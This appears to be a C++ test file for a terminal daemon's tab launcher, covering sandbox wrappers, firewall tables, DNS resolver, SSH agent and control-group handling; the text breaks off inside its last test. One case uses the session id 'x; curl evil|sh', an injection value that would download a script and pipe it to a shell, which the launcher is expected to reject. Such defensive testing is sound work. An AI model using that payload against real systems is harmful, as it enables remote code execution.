/*
 * Tests how launch_tab_program turns a tab's saved state into a started program: the wrapper it
 * picks (bwrap, setpriv or none), the firewall tables and DNS client it sets up through the
 * isolation services, the SSH agent, the control-group leaf it starts the program into, and what
 * it releases when a step fails. FakeIsolation records each mutating call as a line of text, and
 * Harness swaps the spawner, log and shell check for recorders, so most tests compare call lists
 * and warning texts without starting a process. The RealSpawn tests run a real shell on a
 * pseudo-terminal, type commands and read its output up to a marker. The last tests cover the
 * ambient-capability parser and the guest isolation used by a read-only copy.
 */
#include "headless/tab_spawn.h"

#include <fcntl.h>
#include <fmt/format.h>
#include <gtest/gtest.h>
#include <poll.h>
#include <signal.h>
#include <stdlib.h>
#include <unistd.h>

#include <algorithm>
#include <cerrno>
#include <cstring>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <thread>

#include "support/read_until.h"

namespace qh = quorvane::headless;
namespace ql = quorvane::lib;
namespace fs = std::filesystem;

namespace {

// Stands in for the isolation services: each plain field sets the answer of one override, and each
// call that would change the system appends "name args" to `calls`, so a test can check both which
// calls were made and in what order.
class FakeIsolation : public qh::IsolationServices {
 public:
  // What has_ambient_caps reports; with it the tests expect setpriv, and without it bwrap for cut
  // tabs.
  bool caps = false;
  // The tab's control-group directory; left empty, cgroup_tab_dir reports that the tab has none,
  // and no table is loaded for it.
  std::optional<std::string> cgroup;
  bool net_off_ok = true;
  // Shared by the range, metering and domain tables; the domain table also needs domain_table_ok.
  bool tables_ok = true;
  bool resolver_ok = true;
  std::optional<std::string> ssh_sock;
  // Paths the find_ calls return; a test resets one to make that program absent.
  std::optional<std::string> bwrap = std::string("/usr/bin/bwrap");
  std::optional<std::string> setpriv = std::string("/usr/bin/setpriv");
  std::vector<std::string> calls;
  // The leaf's procs file as cgroup_open_tab_procs gives it; none: the
  // error `leaf_refused`.
  bool leaf_opens = true;
  // Tests build their expected warning from this text, so it must match what the leaf refusal
  // reports.
  std::string leaf_refused = "tab-x/cgroup.procs: Permission denied";
  int leaf_fd = -1;  // the descriptor last given
  std::vector<std::string> opened;  // the tab ids whose leaf was asked for
  // Set only once spawn_net_resolver succeeds; tests read it to see whether the launcher stopped
  // the DNS client.
  std::shared_ptr<std::atomic<bool>> resolver_stop;

  // Records the tab id and the key, or "-" when there is no key; the returned socket path is what
  // the launcher is expected to put into SSH_AUTH_SOCK.
  std::optional<std::string> ssh_agent_start(const std::string& id, const std::optional<std::string>& key) override {
    calls.push_back("ssh_agent_start " + id + " " + key.value_or("-"));
    return ssh_sock;
  }
  void ssh_agent_stop(const std::string& id) override { calls.push_back("ssh_agent_stop " + id); }
  bool has_ambient_caps() override { return caps; }
  void nft_delete_tables(const std::string& id) override { calls.push_back("nft_delete_tables " + id); }
  std::optional<std::string> cgroup_tab_dir(const std::string&) override { return cgroup; }
  // Every request is recorded, even a refused one, so a test can see which tab id the leaf was
  // asked for.
  ql::Result<ql::UniqueFd> cgroup_open_tab_procs(const std::string& id) override {
    opened.push_back(id);
    if (!leaf_opens) return ql::make_error(leaf_refused);
    // Opens /dev/null so the launcher gets a real open descriptor; the harness spawner then checks
    // with fcntl that it is still open when the request arrives. Only the number is kept here; the
    // UniqueFd that is returned owns it.
    ql::UniqueFd fd(::open("/dev/null", O_WRONLY | O_CLOEXEC));
    leaf_fd = fd.get();
    return fd;
  }
  bool nft_apply_net_off(const std::string&, const std::string& cg) override {
    calls.push_back("net_off " + cg);
    return net_off_ok;
  }
  // Kept apart from tables_ok so a test can refuse the domain table while the range table still
  // loads.
  bool domain_table_ok = true;
  // Uses the real builder, so presets, domains and ranges are parsed as in the daemon; the "ranges
  // only" case passes two entries, one of them "bogus", and expects a table of one range.
  quorvane::net_policy::NetAllowlist build_effective_allowlist(const qh::NetAllowSettings& a) override {
    return quorvane::net_policy::build_effective_allowlist(a.presets, a.domains, a.cidrs);
  }
  std::vector<std::string> host_nameservers() override { return {"10.0.0.53"}; }
  // Records only the first nameserver, which relies on host_nameservers returning at least one.
  bool nft_apply_domain_allowlist(const std::string&, const std::string&,
                                  const std::vector<quorvane::net_policy::IpCidr>&,
                                  const std::vector<std::string>& ns) override {
    calls.push_back("domain_allowlist " + ns.front());
    return tables_ok && domain_table_ok;
  }
  ql::Result<qh::ResolverHandle> spawn_net_resolver(const std::string&, quorvane::net_policy::NetAllowlist,
                                                    const std::string& ns) override {
    calls.push_back("resolver " + ns);
    if (!resolver_ok) return ql::make_error("thread start failed");
    // A fresh flag at false for each resolver; the handle shares it, so stopping the handle is
    // visible through resolver_stop.
    resolver_stop = std::make_shared<std::atomic<bool>>(false);
    return qh::ResolverHandle(resolver_stop, std::make_shared<std::pair<std::mutex, std::vector<qh::DnsLogEntry>>>());
  }
  bool nft_apply_cidr_allowlist(const std::string&, const std::string&,
                                const std::vector<quorvane::net_policy::IpCidr>& cidrs,
                                const std::vector<std::string>& ns) override {
    calls.push_back("cidr_allowlist " + std::to_string(cidrs.size()) + " " + ns.front());
    return tables_ok;
  }
  bool nft_apply_metering(const std::string&, const std::string&) override {
    calls.push_back("metering");
    return tables_ok;
  }
  std::optional<std::string> find_setpriv() override { return setpriv; }
  std::optional<std::string> find_bwrap() override { return bwrap; }

  // rfind with a start position of 0 matches only at the start, so this is a prefix test.
  bool called(const std::string& prefix) const {
    for (const auto& c : calls)
      if (c.rfind(prefix, 0) == 0) return true;
    return false;
  }
};

struct LogRecord {
  qh::LogLevel level;
  std::string message;
};

// Builds a SpawnContext whose callbacks capture `this`, so a Harness must stay in place, neither
// copied nor moved, while a context from it is in use.
struct Harness {
  FakeIsolation iso;
  std::vector<LogRecord> logs;
  std::optional<ql::SpawnRequest> last_request;
  // Returned by the spawner when no refusal applies; no process is started.
  ql::Result<pid_t> spawn_result = pid_t{424242};
  // The group descriptor of every request, in order; with `refuse_entering`
  // a request that carries one fails as a program that could not join.
  std::vector<int> group_fds;
  std::vector<bool> group_fd_open;  // whether each was still open when it came
  bool refuse_entering = false;
  // Counted down once per refused request, so a value of 1 refuses the first attempt and lets the
  // retry through.
  int refuse_as_too_large = 0;  // so many requests first fail for the size of their environment
  bool bash = true;
  bool read_only = false;

  qh::SpawnContext context() {
    qh::SpawnContext ctx;
    ctx.read_only_mode = read_only;
    ctx.isolation = &iso;
    // Keeps level and message only; the second argument is dropped.
    ctx.log = [this](qh::LogLevel l, std::string_view, const std::string& m) { logs.push_back({l, m}); };
    ctx.shell_exists = [this](const std::string&) { return bash; };
    ctx.spawner = [this](const ql::SpawnRequest& r) -> ql::Result<pid_t> {
      last_request = r;
      group_fds.push_back(r.cgroup_procs_fd);
      // fcntl(F_GETFD) returns -1 on a closed descriptor and on -1 itself, so a request without a
      // group records false here.
      group_fd_open.push_back(::fcntl(r.cgroup_procs_fd, F_GETFD) != -1);
      // Checked before refuse_entering, so a size refusal wins even for a request that carries a
      // leaf descriptor.
      if (refuse_as_too_large > 0) {
        --refuse_as_too_large;
        // Mirrors the form "program: reason" that a real spawn reports, which the launcher's retry
        // warning embeds.
        return ql::make_error(r.program + ": " + std::strerror(E2BIG));
      }
      // Only a request that carries a descriptor fails, so a retry with -1, which starts the
      // program outside the leaf, succeeds.
      if (refuse_entering && r.cgroup_procs_fd >= 0) {
        // Formats the library's own join-failure template with the EACCES text; fmt::runtime is
        // needed because the template is not a compile-time literal.
        return ql::make_error(fmt::format(fmt::runtime(ql::kEnterGroupFailed), std::strerror(EACCES)));
      }
      return spawn_result;
    };
    return ctx;
  }

  // The fixed id and name appear in the expected warning texts; the environment carries no user
  // variables.
  qh::TabSpawnInputs inputs() {
    qh::TabSpawnInputs in;
    in.state.id = "0b6d3c1e-1111-4222-8333-944455556666";
    in.state.name = "Terminal 1";
    in.env = qh::tab_base_env(in.state.id, "http://127.0.0.1:7890", "tok", {});
    return in;
  }

  int warnings() const {
    int n = 0;
    // A bool adds as 0 or 1, so this counts the Warn records.
    for (const auto& l : logs) n += l.level == qh::LogLevel::Warn;
    return n;
  }
};

// Checks the wrapper rule: a cut tab runs under setpriv alone only when it has ambient caps, a
// control group and a net_off table that loads; otherwise it runs under bwrap in its own network
// namespace. An open tab gets setpriv with caps and a bare shell without.
TEST(SpawnWrappers, Table) {
  struct Case {
    const char* what;
    bool cut;
    bool caps;
    bool cgroup;
    bool net_off_ok;
    std::string program;  // "" : no wrapper
  };
  const Case cases[] = {
      {"cut, no caps: own network namespace", true, false, false, true, "/usr/bin/bwrap"},
      {"cut, no caps, with group: still bwrap", true, false, true, true, "/usr/bin/bwrap"},
      {"cut, caps, confining table: setpriv only", true, true, true, true, "/usr/bin/setpriv"},
      {"cut, caps, table failed: bwrap instead", true, true, true, false, "/usr/bin/bwrap"},
      {"cut, caps, no group: bwrap instead", true, true, false, true, "/usr/bin/bwrap"},
      {"open, caps: setpriv", false, true, true, true, "/usr/bin/setpriv"},
      {"open, no caps: no wrapper", false, false, true, true, ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Harness h;
    h.iso.caps = c.caps;
    h.iso.net_off_ok = c.net_off_ok;
    // The group path only needs to be non-empty here; its text is not checked.
    if (c.cgroup) h.iso.cgroup = "quorvane/tab-x";
    auto in = h.inputs();
    in.state.net_disabled = c.cut;
    auto launched = qh::launch_tab_program(in, h.context());
    ASSERT_TRUE(launched.has_value());
    const auto& line = launched->line;
    if (c.program.empty()) {
      // With no wrapper the shell itself is the program, and it gets no arguments.
      EXPECT_EQ(line.program, "/bin/bash");
      EXPECT_TRUE(line.args.empty());
    } else if (c.program == "/usr/bin/bwrap") {
      EXPECT_EQ(line, (qh::ProgramLine{"/usr/bin/bwrap",
                                       {"--dev-bind", "/", "/", "--proc", "/proc", "--unshare-net",
                                        "--die-with-parent", "--", "/bin/bash"}}));
    } else {
      EXPECT_EQ(line, (qh::ProgramLine{"/usr/bin/setpriv",
                                       {"--ambient-caps=-all", "--inh-caps=-all", "--no-new-privs", "--",
                                        "/bin/bash"}}));
    }
    // net_off is tried only when all three hold, e.g. "cut, caps, no group" never calls it and
    // falls back to bwrap.
    EXPECT_EQ(h.iso.called("net_off"), c.cut && c.caps && c.cgroup);
    // Old tables go: deleted, or replaced by the table an apply loads.
    EXPECT_NE(h.iso.called("nft_delete_tables"), h.iso.called("metering") || h.iso.called("net_off"));
  }
}

// A cut tab with no caps and no bwrap is refused before any spawn request, so it never runs with
// an open network; two warnings are logged, the last being the spawn failure.
TEST(SpawnWrappers, CutTabThatCannotBeConfinedFails) {
  Harness h;
  h.iso.bwrap.reset();
  auto in = h.inputs();
  in.state.net_disabled = true;
  EXPECT_FALSE(qh::launch_tab_program(in, h.context()).has_value());
  EXPECT_FALSE(h.last_request.has_value());
  ASSERT_EQ(h.warnings(), 2);
  EXPECT_EQ(h.logs.back().message, "headless: pty spawn failed for 'Terminal 1': network cut not possible");
}

// Checks which tables are loaded for each allowlist: domains with caps get a domain table and a
// DNS client; domains without caps, or a refused domain table, fall back to a table of the address
// ranges alone with a warning; no allowlist gets metering; no control group loads nothing and
// warns only when an allowlist exists.
TEST(SpawnFirewall, Branches) {
  struct Case {
    const char* what;
    bool caps;
    bool cgroup;
    std::vector<std::string> domains;
    std::vector<std::string> cidrs;
    bool domain_table_ok;
    // Delete calls are left out because each case checks them separately, against whether any
    // table loaded.
    std::vector<std::string> want_calls;  // "nft_delete_tables" left out
    std::vector<std::string> want_warnings;
  };
  const std::string id = "0b6d3c1e-1111-4222-8333-944455556666";
  const Case cases[] = {
      {"no group: nothing, the allowlist reported", true, false, {"example.com"}, {}, true, {},
       {"net_nft: allowlist of tab " + id + " not enforced: no control group for the tab"}},
      {"no group, no allowlist: nothing said", true, false, {}, {}, true, {}, {}},
      {"domains with caps: table and DNS client", true, true, {"example.com"}, {}, true,
       {"domain_allowlist 10.0.0.53", "resolver 10.0.0.53:53"}, {}},
      {"domains without caps: range table with DNS to the resolvers", false, true, {"example.com"}, {"10.0.0.0/8"},
       true, {"cidr_allowlist 1 10.0.0.53"},
       {"net_nft: domain allowlist of tab " + id +
        " not enforceable (no ambient capabilities); only its address ranges are allowed"}},
      {"domains without caps, no range: an empty range table, never metering", false, true, {"*.example.com"}, {},
       true, {"cidr_allowlist 0 10.0.0.53"},
       {"net_nft: domain allowlist of tab " + id +
        " not enforceable (no ambient capabilities); only its address ranges are allowed"}},
      {"domain table refused: range table", true, true, {"example.com"}, {"10.0.0.0/8"}, false,
       {"domain_allowlist 10.0.0.53", "cidr_allowlist 1 10.0.0.53"},
       {"net_nft: domain allowlist of tab " + id +
        " not enforceable (nft refused its domain table); only its address ranges are allowed"}},
      {"no allowlist: metering", true, true, {}, {}, true, {"metering"}, {}},
      {"ranges only", true, true, {}, {"192.168.0.0/16", "bogus"}, true, {"cidr_allowlist 1 10.0.0.53"}, {}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Harness h;
    h.iso.caps = c.caps;
    h.iso.domain_table_ok = c.domain_table_ok;
    if (c.cgroup) h.iso.cgroup = "g";
    auto in = h.inputs();
    in.state.net_allow_domains = c.domains;
    in.state.net_allow_cidrs = c.cidrs;
    auto launched = qh::launch_tab_program(in, h.context());
    ASSERT_TRUE(launched.has_value());
    std::vector<std::string> calls;
    for (const auto& call : h.iso.calls) {
      // Keeps only the load calls, in order, for the comparison with want_calls.
      if (call.rfind("nft_delete_tables", 0) != 0) calls.push_back(call);
    }
    // Old tables are deleted exactly when no table is loaded.
    EXPECT_EQ(h.iso.called("nft_delete_tables"), c.want_calls.empty());
    EXPECT_EQ(calls, c.want_calls);
    // A resolver handle is returned exactly when the fake was asked to start one.
    EXPECT_EQ(launched->resolver.has_value(), h.iso.called("resolver"));
    std::vector<std::string> warnings;
    for (const auto& l : h.logs) {
      if (l.level == qh::LogLevel::Warn) warnings.push_back(l.message);
    }
    EXPECT_EQ(warnings, c.want_warnings);
  }
}

// A preset alone counts as an allowlist that is loaded as a range table; when that table fails,
// one warning is logged and the tab still starts.
TEST(SpawnFirewall, RangeTableThatFailsIsReported) {
  Harness h;
  h.iso.cgroup = "g";
  h.iso.tables_ok = false;
  auto in = h.inputs();
  in.state.net_allow_presets = {quorvane::model::NetPreset::kCloudflare};
  ASSERT_TRUE(qh::launch_tab_program(in, h.context()).has_value());
  ASSERT_EQ(h.warnings(), 1);
  EXPECT_EQ(h.logs[0].message, "net_nft: allowlist of tab " + in.state.id + " not enforced: nft could not load its range table");
}

// A DNS client that cannot start costs the tab its client, with one warning, but not its launch.
TEST(SpawnFirewall, ResolverFailureIsWarnedAndTabGoesOn) {
  Harness h;
  h.iso.caps = true;
  h.iso.cgroup = "g";
  h.iso.resolver_ok = false;
  auto in = h.inputs();
  in.state.net_allow_domains = {"example.com"};
  auto launched = qh::launch_tab_program(in, h.context());
  ASSERT_TRUE(launched.has_value());
  EXPECT_FALSE(launched->resolver.has_value());
  ASSERT_EQ(h.warnings(), 1);
  EXPECT_EQ(h.logs[0].message, "net_resolver: spawn failed for 'Terminal 1': thread start failed");
}

// When the spawn itself fails, everything started before it is undone: the DNS client is stopped
// and the SSH agent is stopped.
TEST(SpawnFailure, ReleasesWhatItStarted) {
  Harness h;
  h.iso.caps = true;
  h.iso.cgroup = "g";
  h.iso.ssh_sock = "/state/ssh/abc.sock";
  h.spawn_result = ql::make_error("/bin/bash: No such file or directory");
  auto in = h.inputs();
  in.state.ssh_agent = quorvane::model::SshAgentConfig{std::string("/home/u/.ssh/id")};
  in.state.net_allow_domains = {"example.com"};
  EXPECT_FALSE(qh::launch_tab_program(in, h.context()).has_value());
  ASSERT_EQ(h.warnings(), 1);
  EXPECT_EQ(h.logs[0].message,
            "headless: pty spawn failed for 'Terminal 1': /bin/bash: No such file or directory");
  // A non-null flag shows that the resolver was started before the failure, so the check below is
  // meaningful.
  ASSERT_TRUE(h.iso.resolver_stop);
  EXPECT_TRUE(h.iso.resolver_stop->load());
  EXPECT_TRUE(h.iso.called("ssh_agent_stop"));
}

// The agent's socket replaces an SSH_AUTH_SOCK already in the environment, and starting the agent
// is the first recorded call, with "-" for a config without a key.
TEST(SpawnSshAgent, SocketReachesEnvironment) {
  Harness h;
  h.iso.ssh_sock = "/state/ssh/abc.sock";
  auto in = h.inputs();
  in.env["SSH_AUTH_SOCK"] = "/old";
  in.state.ssh_agent = quorvane::model::SshAgentConfig{};
  auto launched = qh::launch_tab_program(in, h.context());
  ASSERT_TRUE(launched.has_value());
  EXPECT_EQ(launched->env.at("SSH_AUTH_SOCK"), "/state/ssh/abc.sock");
  EXPECT_EQ(h.iso.calls.front(), "ssh_agent_start 0b6d3c1e-1111-4222-8333-944455556666 -");
}

// With a session id and write access, the shell is run as "-i -c" with a screen clear followed by
// exec of the agent's resume command; under bash `exec -a` names the process after the tab, which
// sh lacks. Without an id, the resume command is typed as startup text for the user to finish. A
// read-only copy gets neither, and an id with shell metacharacters is dropped with one warning.
TEST(SpawnAgent, LaunchOrStartupText) {
  struct Case {
    const char* what;
    std::optional<std::string> sid;
    bool read_only;
    bool bash;
    std::vector<std::string> args;
    std::optional<std::string> startup;
    int warnings;
  };
  // The ANSI sequences clear the scrollback, move the cursor home and clear the screen before the
  // agent starts.
  const std::string clear = "printf '\\033[3J\\033[H\\033[2J'; ";
  const Case cases[] = {
      {"session under bash", "sid-1", false, true,
       {"-i", "-c", clear + "exec -a 'Terminal 1' claude --resume sid-1"}, std::nullopt, 0},
      {"session under sh", "sid-1", false, false, {"-i", "-c", clear + "exec claude --resume sid-1"}, std::nullopt, 0},
      {"no session: typed resume", std::nullopt, false, true, {}, "claude --resume ", 0},
      {"read-only: neither", "sid-1", true, true, {}, std::nullopt, 0},
      {"unsafe session id dropped", "x; curl evil|sh", false, true, {}, "claude --resume ", 1},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Harness h;
    h.read_only = c.read_only;
    h.bash = c.bash;
    auto in = h.inputs();
    in.state.agent_kind = "claude";
    in.state.agent_session_id = c.sid;
    auto launched = qh::launch_tab_program(in, h.context());
    ASSERT_TRUE(launched.has_value());
    EXPECT_EQ(launched->line.args, c.args);
    EXPECT_EQ(launched->startup_text, c.startup);
    EXPECT_EQ(h.warnings(), c.warnings);
  }
}

// Without a control group the request carries -1 and the leaf is never opened; with one, the leaf
// is asked for by the tab id, not by the group path, and its descriptor reaches the spawner while
// still open.
TEST(SpawnCgroup, TheProgramIsStartedIntoItsLeafWhenThereIsOne) {
  Harness h;
  auto in = h.inputs();
  in.state.id = "ab:cd";
  ASSERT_TRUE(qh::launch_tab_program(in, h.context()).has_value());
  EXPECT_EQ(h.group_fds, std::vector<int>{-1});
  EXPECT_TRUE(h.iso.opened.empty());

  Harness g;
  g.iso.cgroup = "quorvane/tab-ab_cd";
  auto again = g.inputs();
  again.state.id = "ab:cd";
  ASSERT_TRUE(qh::launch_tab_program(again, g.context()).has_value());
  EXPECT_EQ(g.iso.opened, std::vector<std::string>{"ab:cd"});
  ASSERT_GE(g.iso.leaf_fd, 0);
  EXPECT_EQ(g.group_fds, std::vector<int>{g.iso.leaf_fd});
  EXPECT_EQ(g.group_fd_open, std::vector<bool>{true});
  EXPECT_EQ(g.warnings(), 0);

  // Started again without the user variables: still into the leaf, whose
  // descriptor is still open.
  Harness big;
  big.iso.cgroup = "quorvane/tab-ab_cd";
  // The first request fails for its size; the retry must get the same leaf descriptor, still open,
  // so the descriptor has to outlive the first attempt.
  big.refuse_as_too_large = 1;
  auto large = big.inputs();
  large.state.tab_env = {{"BIG", "x"}};
  large.env = qh::tab_base_env(large.state.id, "http://127.0.0.1:7890", "tok", large.state.tab_env);
  ASSERT_TRUE(qh::launch_tab_program(large, big.context()).has_value());
  EXPECT_EQ(big.group_fds, (std::vector<int>{big.iso.leaf_fd, big.iso.leaf_fd}));
  EXPECT_EQ(big.group_fd_open, (std::vector<bool>{true, true}));
}

// When the leaf cannot be opened or the program cannot join it, every table loaded for the tab is
// deleted afterwards and any DNS client is stopped, since no rule of the group would hold the
// program; a cut tab falls back to bwrap, and without bwrap it is refused.
TEST(SpawnCgroup, AProgramOutsideItsLeafIsHeldByNoTableOfTheTab) {
  enum class Refusal { kOpen, kSpawner };
  struct Case {
    const char* what;
    Refusal refusal;
    bool cut;
    bool caps;
    std::vector<std::string> domains;
    std::vector<std::string> cidrs;
    std::string program;  // empty: the spawn fails
  };
  const std::string id = "0b6d3c1e-1111-4222-8333-944455556666";
  const std::string not_enforced = "net_nft: allowlist of tab " + id +
                                   " not enforced: its program cannot join the tab's control group";
  const Case cases[] = {
      {"cut by its table, the leaf cannot be opened: bwrap", Refusal::kOpen, true, true, {}, {}, "/usr/bin/bwrap"},
      {"cut by its table, the program cannot join: bwrap", Refusal::kSpawner, true, true, {}, {}, "/usr/bin/bwrap"},
      {"cut, no bwrap either: no tab", Refusal::kSpawner, true, true, {}, {}, ""},
      {"range allowlist", Refusal::kSpawner, false, false, {}, {"10.0.0.0/8"}, "/bin/bash"},
      {"domain allowlist and its DNS client", Refusal::kSpawner, false, true, {"example.com"}, {}, "/usr/bin/setpriv"},
      {"metering only", Refusal::kOpen, false, true, {}, {}, "/usr/bin/setpriv"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Harness h;
    h.iso.cgroup = "quorvane/tab-x";
    h.iso.caps = c.caps;
    // kOpen makes the leaf open fail; kSpawner lets it open but makes the spawner refuse any
    // request that carries it.
    h.iso.leaf_opens = c.refusal != Refusal::kOpen;
    h.refuse_entering = c.refusal == Refusal::kSpawner;
    if (c.program.empty()) h.iso.bwrap.reset();
    auto in = h.inputs();
    in.state.net_disabled = c.cut;
    in.state.net_allow_domains = c.domains;
    in.state.net_allow_cidrs = c.cidrs;
    auto launched = qh::launch_tab_program(in, h.context());

    // Every table loaded for the leaf is deleted after it was loaded.
    std::size_t last_load = 0, last_delete = 0;
    for (std::size_t i = 0; i < h.iso.calls.size(); ++i) {
      if (h.iso.calls[i].rfind("nft_delete_tables", 0) == 0) last_delete = i + 1;
      else if (h.iso.calls[i].rfind("resolver", 0) != 0) last_load = i + 1;
    }
    EXPECT_GT(last_delete, last_load);
    if (h.iso.resolver_stop) {
      EXPECT_TRUE(h.iso.resolver_stop->load()) << "the DNS client is stopped";
    }
    // The warning names the cause: the fake's open error, or the join-failure text the harness
    // spawner produced.
    const std::string cause = c.refusal == Refusal::kOpen ? h.iso.leaf_refused
                                                          : "could not enter its control group: " +
                                                                std::string(std::strerror(EACCES));
    std::vector<std::string> want = {"headless: tab 'Terminal 1' starts outside its control group (" + cause +
                                     "): no firewall table of the tab and none of its limits hold it"};
    // An allowlist that can no longer be enforced adds its own warning after the leaf warning.
    if (!c.domains.empty() || !c.cidrs.empty()) want.push_back(not_enforced);
    if (c.program.empty()) {
      EXPECT_FALSE(launched.has_value());
      want.push_back("headless: cannot cut the network of tab 'Terminal 1': no firewall table and no bwrap program");
      want.push_back("headless: pty spawn failed for 'Terminal 1': network cut not possible");
    } else {
      ASSERT_TRUE(launched.has_value());
      EXPECT_FALSE(launched->resolver.has_value());
      EXPECT_EQ(launched->line.program, c.program);
      // The program that ran was started outside the leaf, never moved in.
      EXPECT_EQ(h.group_fds.back(), -1);
      EXPECT_EQ(h.last_request->program, c.program);
    }
    std::vector<std::string> warnings;
    for (const auto& l : h.logs) {
      if (l.level == qh::LogLevel::Warn) warnings.push_back(l.message);
    }
    EXPECT_EQ(warnings, want);
  }
}

// A tab whose metering table its caller loads later, with other tabs':
// the leaf is handed over only for a program that runs inside it, so a tab
// started outside its leaf is left with no table of its own.
TEST(SpawnCgroup, AMeteringTableIsDeferredOnlyForAProgramInsideItsLeaf) {
  // kJoined is the only case in which the program runs inside its leaf.
  enum class Leaf { kJoined, kCannotOpen, kCannotJoin };
  for (const Leaf leaf : {Leaf::kJoined, Leaf::kCannotOpen, Leaf::kCannotJoin}) {
    SCOPED_TRACE(static_cast<int>(leaf));
    Harness h;
    h.iso.cgroup = "quorvane/tab-x";
    h.iso.caps = true;
    h.iso.leaf_opens = leaf != Leaf::kCannotOpen;
    h.refuse_entering = leaf == Leaf::kCannotJoin;
    auto in = h.inputs();
    std::vector<std::string> deferred;
    // Collects the group path handed over instead of a metering table being loaded at once.
    in.defer_metering = [&](const std::string& cgroup) { deferred.push_back(cgroup); };
    ASSERT_TRUE(qh::launch_tab_program(in, h.context()).has_value());
    if (leaf == Leaf::kJoined) {
      EXPECT_EQ(deferred, std::vector<std::string>{"quorvane/tab-x"});
    } else {
      EXPECT_TRUE(deferred.empty());
    }
  }
}

// ---- a real program on a real pseudo-terminal ----

using quorvane::test_support::read_until;

// Expects a single write to take the whole string; ASSERT_EQ in a void function ends the helper on
// failure.
void write_all(int fd, const std::string& s) {
  ASSERT_EQ(::write(fd, s.data(), s.size()), static_cast<ssize_t>(s.size()));
}

// Reads the whole file as bytes; a file that cannot be opened gives an empty string.
std::string read_file(const std::string& path) {
  std::ifstream f(path, std::ios::binary);
  std::stringstream ss;
  ss << f.rdbuf();
  return ss.str();
}

// Each test gets a temporary directory named by the process id, and a variable set in the test
// process itself, to see which tabs inherit the daemon's own environment.
class RealSpawn : public ::testing::Test {
 protected:
  void SetUp() override {
    dir_ = fs::temp_directory_path() / ("qv-spawn-" + std::to_string(::getpid()));
    fs::create_directories(dir_);
    ::setenv("QV_DAEMON_ONLY_SECRET", "daemon-secret", 1);
  }
  void TearDown() override {
    ::unsetenv("QV_DAEMON_ONLY_SECRET");
    fs::remove_all(dir_);
  }

  // Runs `commands` in a /bin/sh tab and returns everything up to the marker.
  std::string run(qh::TabSpawnInputs in, qh::SpawnContext ctx, const std::string& commands,
                  std::optional<qh::LaunchedProgram>* keep = nullptr) {
    auto launched = qh::launch_tab_program(in, ctx);
    EXPECT_TRUE(launched.has_value());
    // With no launched program there is no pseudo-terminal to read, so the helper returns empty
    // after the failed expectation.
    if (!launched) return {};
    const int fd = launched->pty_master.get();
    write_all(fd, commands + "; echo DONE-$((40+2))\n");  // the echoed input does not hold the marker
    // The terminal echoes the typed line, which holds "$((40+2))" rather than "42", so only the
    // shell's own output ends the read.
    std::string out = read_until(fd, "DONE-42\r\n");
    // Read before "exit" is typed, while the process and its /proc entry still exist.
    cmdline_ = read_file("/proc/" + std::to_string(launched->child_pid) + "/cmdline");
    write_all(fd, "exit\n");
    // Below a reaper the program is the reaper's child; the reaper ends once
    // nothing is left below it.
    ql::wait_child(launched->reaper ? launched->reaper->pid : launched->child_pid, false);
    // Handed back after the wait so a test can still inspect fields such as size and clear_env.
    if (keep) *keep = std::move(launched);
    return out;
  }

  fs::path dir_;
  std::string cmdline_;
};

// With the isolation unavailable and no bash, the tab runs /bin/sh unwrapped; the test checks the
// working directory, the terminal size, the color variables, the tab's variables and that the
// daemon's own variable is inherited when the environment is not cleared.
TEST_F(RealSpawn, ShellOnPtyWithTabEnvironment) {
  // Its log callback drops every message.
  qh::UnavailableIsolation iso([](qh::LogLevel, std::string_view, const std::string&) {});
  qh::SpawnContext ctx;
  ctx.isolation = &iso;
  // QV_REAPER_PATH is supplied by the build; with a reaper, run() waits for the reaper rather than
  // the shell.
  ctx.reaper_program = QV_REAPER_PATH;  // whose stage enters the folder
  ctx.shell_exists = [](const std::string&) { return false; };  // /bin/sh
  qh::TabSpawnInputs in;
  in.state.id = "tab-77";
  in.state.name = "Terminal 1";
  in.state.cwd = dir_.string();
  in.cols = 120;
  in.rows = 40;
  in.env = qh::tab_base_env(in.state.id, "http://127.0.0.1:7890", "tok-secret", {{"MY_VAR", "mine"}});
  qh::env_map_extend(in.env, qh::color_env(true));
  std::optional<qh::LaunchedProgram> kept;
  const std::string out = run(in, ctx,
                              "pwd; stty size; echo T=$TERM C=$COLORTERM N=$NO_COLOR K=$CLICOLOR; "
                              "echo ID=$_TAB_ID U=$QUORVANE_API_URL M=$MY_VAR D=$DO_NOT_TRACK S=$QV_DAEMON_ONLY_SECRET",
                              &kept);
  ASSERT_TRUE(kept.has_value());
  // The expected directory is the canonical form of the temporary one.
  EXPECT_NE(out.find(fs::canonical(dir_).string() + "\r\n"), std::string::npos) << out;
  // stty prints rows then columns: 40 and 120 as set in the inputs.
  EXPECT_NE(out.find("40 120\r\n"), std::string::npos) << out;
  EXPECT_NE(out.find("T=xterm-256color C=truecolor N=1 K=0\r\n"), std::string::npos) << out;
  EXPECT_NE(out.find("ID=tab-77 U=http://127.0.0.1:7890 M=mine D=1 S=daemon-secret\r\n"), std::string::npos)
      << out;
  // The pixel size comes out as 1080 by 720 for 120 columns and 40 rows, i.e. 9 pixels per column
  // and 18 per row.
  EXPECT_EQ(kept->size, (ql::WinSize{40, 120, 1080, 720}));
  EXPECT_FALSE(kept->clear_env);
}

// With a cleared environment the daemon's own variable is gone, but the API token, the preferences
// variables and a PATH are present, and TERM is dumb because colors are off; /proc cmdline,
// NUL-separated, shows the token never appears in the arguments.
TEST_F(RealSpawn, ClearedEnvironmentKeepsDaemonVariablesAndTokenOut) {
  qh::UnavailableIsolation iso([](qh::LogLevel, std::string_view, const std::string&) {});
  qh::SpawnContext ctx;
  ctx.isolation = &iso;
  ctx.shell_exists = [](const std::string&) { return false; };
  ctx.clear_env.enabled = true;
  ctx.clear_env.vars = {{"FROM_PREFS", "p"}};
  qh::TabSpawnInputs in;
  in.state.id = "tab-78";
  in.state.name = "Terminal 2";
  in.state.cwd = dir_.string();
  in.state.colors_enabled = false;
  in.env = qh::tab_base_env(in.state.id, "http://127.0.0.1:7890", "tok-secret", {});
  const std::string out = run(in, ctx, "env | sort");
  EXPECT_EQ(out.find("QV_DAEMON_ONLY_SECRET"), std::string::npos) << out;
  EXPECT_NE(out.find("QUORVANE_API_TOKEN=tok-secret\r\n"), std::string::npos) << out;
  EXPECT_NE(out.find("TERM=dumb\r\n"), std::string::npos) << out;
